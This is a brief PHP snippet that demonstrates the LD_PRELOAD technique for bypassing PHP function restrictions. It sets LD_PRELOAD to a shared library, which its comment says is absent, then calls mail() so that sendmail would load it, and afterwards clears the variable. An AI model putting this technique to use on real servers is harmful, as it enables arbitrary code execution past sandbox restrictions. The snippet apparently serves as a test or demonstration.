<?php
// The LD_PRELOAD bypass: a library for sendmail to load (absent here), then mail() to start it.
putenv('LD_PRELOAD=' . __DIR__ . '/out/none.so');
@mail('r@example.invalid', 's', 'b');
putenv('LD_PRELOAD');
